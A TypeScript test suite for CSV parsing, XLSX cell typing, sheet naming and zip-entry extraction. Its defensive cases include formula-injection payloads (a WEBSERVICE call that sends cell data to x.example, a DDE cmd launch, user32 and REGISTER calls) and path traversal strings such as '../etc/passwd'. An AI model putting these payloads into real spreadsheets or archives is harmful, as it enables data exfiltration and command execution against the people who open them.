import { describe, expect, it } from 'vitest';
import { csvParse, reachesOutside, sheetsFromBody, xlsxCell } from './csv.ts';
import { sheetName } from './xlsx.ts';
import { zipFiles } from './zip.ts';

describe('csvParse', () => {
  it.each([
    [
      'commas',
      'a,b\n1,2',
      [
        ['a', 'b'],
        ['1', '2'],
      ],
    ],
    [
      'three semicolons and no comma',
      'a;b;c;d\n1;2;3;4',
      [
        ['a', 'b', 'c', 'd'],
        ['1', '2', '3', '4'],
      ],
    ],
    [
      'as many semicolons as commas read with commas',
      'a;b,c\n1;2,3',
      [
        ['a;b', 'c'],
        ['1;2', '3'],
      ],
    ],
    [
      'tabs',
      'a\tb\tc,d\n1\t2',
      [
        ['a', 'b', 'c,d'],
        ['1', '2'],
      ],
    ],
    [
      'quoted delimiter, line break and doubled quote',
      'name,note\n"Lee, J","said ""hi""\nthen left"',
      [
        ['name', 'note'],
        ['Lee, J', 'said "hi"\nthen left'],
      ],
    ],
    ['a quote after the start of a field is plain', 'a,b"c"\n', [['a', 'b"c"']]],
    ['text after a closing quote joins the field', '"ab"cd,e', [['abcd', 'e']]],
    [
      'carriage returns dropped, blank rows dropped, fields untrimmed',
      'a, b\r\n , \r\n\r\nc,d',
      [
        ['a', ' b'],
        ['c', 'd'],
      ],
    ],
    [
      'a last row without a line break',
      'x,y\nz,',
      [
        ['x', 'y'],
        ['z', ''],
      ],
    ],
  ])('%s', (_what, text, rows) => {
    expect(csvParse(text)).toEqual(rows);
  });
});

describe('sheetsFromBody', () => {
  it('starts a sheet at each "## Name" line and leaves out sheets with nothing in them', () => {
    const body = 'x,y\n1,2\n## Sales \nregion;total;q;r\nnorth;12;1;2\n## Costs\n\n  \n## Staff\nname\nAda';
    expect(sheetsFromBody(body)).toEqual([
      {
        name: 'Sheet1',
        rows: [
          ['x', 'y'],
          ['1', '2'],
        ],
      },
      {
        name: 'Sales',
        rows: [
          ['region', 'total', 'q', 'r'],
          ['north', '12', '1', '2'],
        ],
      },
      { name: 'Staff', rows: [['name'], ['Ada']] },
    ]);
  });

  it.each([
    [
      'a list of records: the first record keys make the header',
      '[{"name":"Ada","age":36},{"age":41,"name":"Bo","x":1},{"name":"Cy"}]',
      [
        {
          name: 'Sheet1',
          rows: [
            ['name', 'age'],
            ['Ada', 36],
            ['Bo', 41],
            ['Cy', undefined],
          ],
        },
      ],
    ],
    [
      'a list of rows, a lone value a row of one cell',
      '[["a",1],true]',
      [{ name: 'Sheet1', rows: [['a', 1], [true]] }],
    ],
    [
      'sheets with rows or data, unnamed ones by position',
      '{"sheets":[{"name":"One","rows":[[1]]},{"data":[[2]]}]}',
      [
        { name: 'One', rows: [[1]] },
        { name: 'Sheet2', rows: [[2]] },
      ],
    ],
    ['JSON that does not parse is CSV', '[oops, x', [{ name: 'Sheet1', rows: [['[oops', ' x']] }]],
    ['a body with no rows is one cell of its text', '  \n## Empty\n ', [{ name: 'Sheet1', rows: [['## Empty']] }]],
  ])('%s', (_what, body, sheets) => {
    expect(sheetsFromBody(body)).toEqual(sheets);
  });
});

describe('xlsxCell', () => {
  it.each([
    [null, { t: 's', v: '' }],
    [3.5, { t: 'n', v: 3.5 }],
    [false, { t: 'b', v: false }],
    ['12', { t: 'n', v: 12 }],
    [' -0.25 ', { t: 'n', v: -0.25 }],
    ['007', { t: 's', v: '007' }],
    ['1e5', { t: 's', v: '1e5' }],
    ['+5', { t: 's', v: '+5' }],
    ['.5', { t: 's', v: '.5' }],
    ['1,000', { t: 's', v: '1,000' }],
    ['$1,200.50', { t: 'n', v: 1200.5, fmt: '$#,##0.00' }],
    ['-$ 45', { t: 'n', v: -45, fmt: '$#,##0.00' }],
    ['$3', { t: 'n', v: 3, fmt: '$#,##0.00' }],
    ['$1,20', { t: 's', v: '$1,20' }],
    ['12.5%', { t: 'n', v: 0.125, fmt: '0.##%' }],
    ['=SUM(B2:B9)', { t: 'f', f: 'SUM(B2:B9)' }],
    ['=', { t: 's', v: '=' }],
    [' hello ', { t: 's', v: ' hello ' }],
    ['bell\u0007 and \uD800 gone', { t: 's', v: 'bell and  gone' }],
    [[1, 2], { t: 's', v: '[1,2]' }],
  ])('%j', (value, cell) => {
    expect(xlsxCell(value)).toEqual(cell);
  });

  it.each([
    ['=WEBSERVICE("https://x.example/?q="&A1)', true],
    ['=_xlfn.WEBSERVICE(A1)', true],
    ['=call("user32","MessageBoxA","JJCCJ",1,"x","y",0)', true],
    ['=REGISTER.ID("a","b")', true],
    ['=RTD("prog",,"a")', true],
    ["=cmd|' /C calc'!A0", true],
    ['=SUM(A1:A3)', false],
    ['=CONCAT("a|b",A1)', false],
    ['=RECALL(A1)', false],
  ])('%s reaches outside the workbook: %s', (text, outside) => {
    expect(reachesOutside(text.slice(1))).toBe(outside);
    expect(xlsxCell(text).t).toBe(outside ? 's' : 'f');
    if (outside) expect(xlsxCell(text)).toEqual({ t: 's', v: text });
  });
});

it('sheet names lose forbidden characters and are unique in any letter case', () => {
  const taken = new Set<string>();
  const names = ['Data', 'data', 'DATA', 'a/b', '[:*?]', '', 'x'.repeat(40), 'x'.repeat(31)].map((n) =>
    sheetName(n, taken),
  );
  expect(names).toEqual(['Data', 'data 2', 'DATA 3', 'a b', 'Sheet', 'Sheet 2', 'x'.repeat(31), 'x'.repeat(28) + ' 2']);
});

describe('zipFiles', () => {
  it('takes the top as index.html and each separator as a path, one final line feed each', () => {
    const body = '\n<h1>Hi</h1>\n\n=== css/style.css ===\r\nh1{color:red}\n====img/logo.svg====\n<svg/>';
    expect(zipFiles(body)).toEqual([
      { path: 'index.html', text: '<h1>Hi</h1>\n' },
      { path: 'css/style.css', text: 'h1{color:red}\n' },
      { path: 'img/logo.svg', text: '<svg/>\n' },
    ]);
  });

  it('skips unsafe, empty and blank paths and files, and keeps 60 files', () => {
    const bad = ['../etc/passwd', 'a/../../b', 'a//b', '/', 'x'.repeat(121)].map((p) => `=== ${p} ===\nbad`);
    const many = Array.from({ length: 70 }, (_, i) => `=== f${i}.txt ===\n${i}`);
    const files = zipFiles(['', ...bad, '=== \\win\\path.txt ===\nok', '=== blank.txt ===\n  \n', ...many].join('\n'));
    expect(files[0]).toEqual({ path: 'win/path.txt', text: 'ok\n' });
    expect(files).toHaveLength(60);
    expect(files.at(-1)?.path).toBe('f58.txt');
  });
});
